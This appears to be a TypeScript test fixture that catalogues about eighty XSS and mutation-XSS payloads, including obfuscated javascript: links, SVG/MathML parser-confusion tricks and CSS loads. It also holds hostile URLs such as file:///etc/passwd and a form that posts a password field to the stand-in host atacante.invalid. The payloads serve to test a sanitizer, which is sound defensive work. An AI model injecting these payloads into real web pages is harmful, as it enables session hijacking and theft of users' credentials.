// Hostile texts and addresses for the attack tests. Every payload that would run
// sets `top.__pwned` to its own name; every one that would fetch points at
// OUTSIDE, which the tests watch. Each payload sits between two plain words of
// its own (`antesNN`/`depoisNN`), which must stay readable whatever the markup did.

/** A host nothing of the app lives on. */
export const OUTSIDE_HOST = 'atacante.invalid'
/**
 * Built from the host constant so that the address placed in the markup and the host the tests
 * watch cannot drift apart. The .invalid ending is reserved and never resolves in public DNS, so a
 * request that slips through reaches no real server but can still be seen being attempted. There
 * is no trailing slash: each entry adds its own path, as in "/s.js", and the base-href entry adds
 * a bare "/".
 */
export const OUTSIDE = `http://${OUTSIDE_HOST}`

/**
 * Returns script source as text; nothing runs here. run('script') gives top.__pwned='script'. The
 * single quotes let it sit inside double-quoted attributes, and the absence of spaces lets it
 * stand as an unquoted attribute value too, which img-sem-aspas depends on. The name is inserted
 * without escaping, so it must contain no quote or space. Writing to top rather than window makes
 * code inside a frame set the flag on the outermost page, where one check covers the page and its
 * frames.
 */
const run = (name: string) => `top.__pwned='${name}'`

/** [short name, markup]; the markup alone, without its plain words. */
const MARKUP: readonly (readonly [string, string])[] = [
  // script elements
  ['script', `<script>${run('script')}</script>`],
  ['script-src', `<script src="${OUTSIDE}/s.js"></script>`],
  ['script-maiusculas', `<SCRIPT>${run('script-maiusculas')}</SCRIPT>`],
  ['script-partido', `<scr<script>ipt>${run('script-partido')}</scr</script>ipt>`],
  ['svg-script', `<svg><script>${run('svg-script')}</script></svg>`],
  ['script-em-atributo', `<p title="</p><script>${run('script-em-atributo')}</script>">x</p>`],
  // event attributes
  ['img-onerror', `<img src="x" onerror="${run('img-onerror')}">`],
  ['img-onerror-fora', `<img src="${OUTSIDE}/img.png" onerror="${run('img-onerror-fora')}">`],
  ['img-sem-aspas', `<img src=x onerror=${run('img-sem-aspas')}>`],
  ['body-onload', `<body onload="${run('body-onload')}">`],
  ['svg-onload', `<svg onload="${run('svg-onload')}"></svg>`],
  ['input-autofocus', `<input autofocus onfocus="${run('input-autofocus')}">`],
  ['details-ontoggle', `<details open ontoggle="${run('details-ontoggle')}"><summary>resumo</summary></details>`],
  ['onanimationstart', `<style>@keyframes brelonda{from{opacity:1}}</style><b style="animation:brelonda 1s" onanimationstart="${run('onanimationstart')}">animado</b>`],
  ['video-source-onerror', `<video><source onerror="${run('video-source-onerror')}"></video>`],
  ['audio-onerror', `<audio src="x" onerror="${run('audio-onerror')}"></audio>`],
  ['marquee-onstart', `<marquee onstart="${run('marquee-onstart')}">letreiro</marquee>`],
  ['b-onclick', `<b onclick="${run('b-onclick')}">clique aqui</b>`],
  ['span-onmouseover', `<span onmouseover="${run('span-onmouseover')}" onpointerdown="${run('span-onpointerdown')}">passe aqui</span>`],
  ['select-autofocus', `<select autofocus onfocus="${run('select-autofocus')}"><option>opção</option></select>`],
  ['textarea-autofocus', `<textarea autofocus onfocus="${run('textarea-autofocus')}"></textarea>`],
  ['keygen-autofocus', `<keygen autofocus onfocus="${run('keygen-autofocus')}">`],
  ['img-barras', `<img/src=x/onerror="${run('img-barras')}">`],
  // javascript: and other schemes in links
  ['a-javascript', `<a href="javascript:${run('a-javascript')}">link js</a>`],
  ['a-javascript-entidades', `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run('a-javascript-entidades')}">link entidades</a>`],
  ['a-javascript-hex', `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${run('a-javascript-hex')}">link hex</a>`],
  ['a-javascript-tab', `<a href="jav&#x09;ascript:${run('a-javascript-tab')}">link tab</a>`],
  ['a-javascript-quebra', `<a href="java\nscript:${run('a-javascript-quebra')}">link quebra</a>`],
  ['a-javascript-espacos', `<a href=" \u0001 javascript:${run('a-javascript-espacos')}">link espaços</a>`],
  ['a-javascript-misturado', `<a href="JaVaScRiPt:${run('a-javascript-misturado')}">link misturado</a>`],
  ['a-javascript-colon', `<a href="javascript&colon;${run('a-javascript-colon')}">link colon</a>`],
  ['a-vbscript', `<a href="vbscript:msgbox(1)">link vbs</a>`],
  ['a-data-html', `<a href="data:text/html,<script>${run('a-data-html')}</script>">link data</a>`],
  ['a-data-base64', `<a href="data:text/html;base64,PHNjcmlwdD50b3AuX19wd25lZD0nYS1kYXRhLWJhc2U2NCc8L3NjcmlwdD4=">link base64</a>`],
  ['a-relativo', `<a href="#/login">link relativo</a>`],
  ['a-ping', `<a href="mailto:contato@exemplo.com.br" ping="${OUTSIDE}/ping">link ping</a>`],
  ['button-formaction', `<form><button formaction="javascript:${run('button-formaction')}">enviar js</button></form>`],
  // SVG and MathML
  ['svg-a-xlink', `<svg><a xlink:href="javascript:${run('svg-a-xlink')}"><text x="0" y="15">svg link</text></a></svg>`],
  ['svg-use', `<svg><use href="${OUTSIDE}/sprite.svg#a"></use></svg>`],
  ['svg-animate-href', `<svg><a><animate attributeName="href" values="javascript:${run('svg-animate-href')}"></animate><text x="0" y="15">svg animado</text></a></svg>`],
  ['svg-set', `<svg><set attributeName="onmouseover" to="${run('svg-set')}"></set></svg>`],
  ['svg-foreignobject', `<svg><foreignObject><img src="x" onerror="${run('svg-foreignobject')}"></foreignObject></svg>`],
  ['svg-image', `<svg><image href="${OUTSIDE}/svg-image.png"></image></svg>`],
  ['math-maction', `<math><maction actiontype="statusline" xlink:href="javascript:${run('math-maction')}">math link</maction></math>`],
  ['math-mglyph-style', `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=x onerror=${run('math-mglyph-style')}&gt;"></style></mglyph></table></mtext></math>`],
  ['svg-p-style', `<svg></p><style><a id="</style><img src=x onerror=${run('svg-p-style')}>"></a></style></svg>`],
  ['form-math', `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${run('form-math')}></style></mglyph></form></mtext></math></form>`],
  // nested markup that parses differently the second time (mXSS)
  ['noscript-title', `<noscript><p title="</noscript><img src=x onerror=${run('noscript-title')}>"></p></noscript>`],
  ['style-title', `<style><img title="</style><img src=x onerror=${run('style-title')}>"></style>`],
  ['template', `<template><img src=x onerror="${run('template')}"></template>`],
  ['textarea-title', `<textarea><img title="</textarea><img src=x onerror=${run('textarea-title')}>"></textarea>`],
  ['title-fecha', `<title><img title="</title><img src=x onerror=${run('title-fecha')}>"></title>`],
  ['comentario', `<!--><img src=x onerror=${run('comentario')}>-->`],
  ['xmp', `<xmp><img title="</xmp><img src=x onerror=${run('xmp')}>"></xmp>`],
  ['cdata-svg', `<svg><![CDATA[><img src=x onerror=${run('cdata-svg')}>]]></svg>`],
  // frames and plug-ins
  ['iframe-srcdoc', `<iframe srcdoc="&lt;script&gt;${run('iframe-srcdoc')}&lt;/script&gt;"></iframe>`],
  ['iframe-javascript', `<iframe src="javascript:${run('iframe-javascript')}"></iframe>`],
  ['iframe-fora', `<iframe src="${OUTSIDE}/frame.html"></iframe>`],
  ['object', `<object data="${OUTSIDE}/object.swf"></object>`],
  ['object-javascript', `<object data="javascript:${run('object-javascript')}"></object>`],
  ['embed', `<embed src="${OUTSIDE}/embed.swf">`],
  ['frame', `<frameset><frame src="javascript:${run('frame')}"></frameset><frame src="${OUTSIDE}/frame">`],
  // the page itself
  ['meta-refresh', `<meta http-equiv="refresh" content="0;url=javascript:${run('meta-refresh')}">`],
  ['meta-refresh-fora', `<meta http-equiv="refresh" content="0;url=${OUTSIDE}/refresh">`],
  ['base-href', `<base href="${OUTSIDE}/">`],
  ['form-action', `<form action="${OUTSIDE}/roubo" method="post"><input name="senha" value="x"><button>enviar formulário</button></form>`],
  ['link-stylesheet', `<link rel="stylesheet" href="${OUTSIDE}/estilo.css">`],
  ['link-prefetch', `<link rel="prefetch" href="${OUTSIDE}/prefetch">`],
  ['input-image', `<input type="image" src="${OUTSIDE}/input.png">`],
  ['img-srcset', `<img srcset="${OUTSIDE}/srcset.png 1x">`],
  ['picture-source', `<picture><source srcset="${OUTSIDE}/picture.png"><img alt="p"></picture>`],
  ['video-poster', `<video poster="${OUTSIDE}/poster.png"></video>`],
  ['img-data-svg', `<img src="data:image/svg+xml,&lt;svg xmlns='http://www.w3.org/2000/svg' onload='${run('img-data-svg')}'/&gt;">`],
  ['dom-clobbering', `<form name="brelondaE2E"><input name="opened"></form><img name="getElementById" id="app">`],
  // CSS
  ['style-url', `<p style="background:url(${OUTSIDE}/fundo.png)">fundo</p>`],
  ['style-url-escapado', `<p style="background-image:u\\72l(${OUTSIDE}/escapado.png)">escapado</p>`],
  ['style-image-set', `<p style="background-image:image-set('${OUTSIDE}/set.png' 1x)">conjunto</p>`],
  ['style-import', `<style>@import url(${OUTSIDE}/import.css);</style>`],
  ['style-elemento-url', `<style>body{background:url(${OUTSIDE}/corpo.png)}</style>`],
  ['svg-style-import', `<svg><style>@import url(${OUTSIDE}/svg.css);</style></svg>`],
  ['style-fixo', `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:red">tela falsa</div>`],
  ['style-list-image', `<ul style="list-style-image:url(${OUTSIDE}/lista.png)"><li>item</li></ul>`],
  ['style-expression', `<p style="width:expression(${run('style-expression')})">expressão</p>`],
]

/**
 * One test text together with what is needed to judge the result. Keeping the two plain words as
 * separate fields lets a test look for them in the rendered page without parsing html, so lost
 * text can be told apart from markup that took effect.
 */
export interface Payload {
  /**
   * The short name from the markup table. Where the markup calls run, the flag normally holds this
   * same name, which points straight to the entry that ran. The span-onmouseover entry has a
   * second handler that reports itself as span-onpointerdown, so either event can be told from the
   * other.
   */
  name: string
  /** The text as written by staff: markup between its two plain words. */
  html: string
  /** Plain words before and after the markup. */
  before: string
  /**
   * Carries the same number as before. Finding this word shows that the text following the markup
   * was not swallowed by an unclosed tag, comment or raw-text element.
   */
  after: string
}

/**
 * Numbers come from the position in the table, not from the name. Inserting or moving an entry
 * renumbers the ones after it, so tests should take before and after from the payload instead of
 * writing a numbered word by hand.
 */
export const PAYLOADS: readonly Payload[] = MARKUP.map(([name, markup], i) => {
  // The index starts at 0 and the numbers at 1: index 0 becomes "01" and index 9 becomes "10".
  // Padding keeps one word from being the start of another. Without it, a search for "antes1"
  // would also succeed on "antes10", hiding the loss of the first text. Two digits keep this true
  // up to 99 entries; the hundredth would be "100", which begins with "10".
  const n = String(i + 1).padStart(2, '0')
  // Letters and digits only, so neither escaping nor HTML parsing changes the word, and it can be
  // compared literally with the visible text.
  const before = `antes${n}`
  // Shares its number with the word in front, so when many payloads are joined into one text, each
  // pair still belongs to a single entry.
  const after = `depois${n}`
  // The spaces keep the plain words apart from the markup, so they stay whole words when tags are
  // stripped or shown as text. For the first entry, html is "antes01", then the script element
  // that sets the flag to 'script', then "depois01". The markup goes in exactly as the table has
  // it, because any escaping here would disarm it before the app under test received it.
  return { name, html: `${before} ${markup} ${after}`, before, after }
})

/** Every payload in one text, for places that take a single text. */
export const ALL_PAYLOADS = PAYLOADS.map((p) => p.html).join('\n')

/** A short text with markup, for names and titles (places too small for all of them). */
export const SHORT_PAYLOAD = `Nome <img src=x onerror="${run('nome')}"><b>forte</b><script>${run('nome-script')}</script>`

/**
 * Addresses no part of the app may open, fetch or show as a picture. They carry
 * the host watched or set the flag, so a slip shows in either.
 */
export const HOSTILE_URLS: readonly string[] = [
  `javascript:${run('url-javascript')}`,
  ` JavaScript:${run('url-javascript-espaco')}`,
  `data:text/html,<script>${run('url-data')}</script>`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${run('url-data-svg')}"/>`,
  'file:///etc/passwd',
  `intent://${OUTSIDE_HOST}/#Intent;scheme=http;package=com.android.chrome;end`,
  `brelonda-evil://${OUTSIDE_HOST}/abrir`,
  'vbscript:msgbox(1)',
]
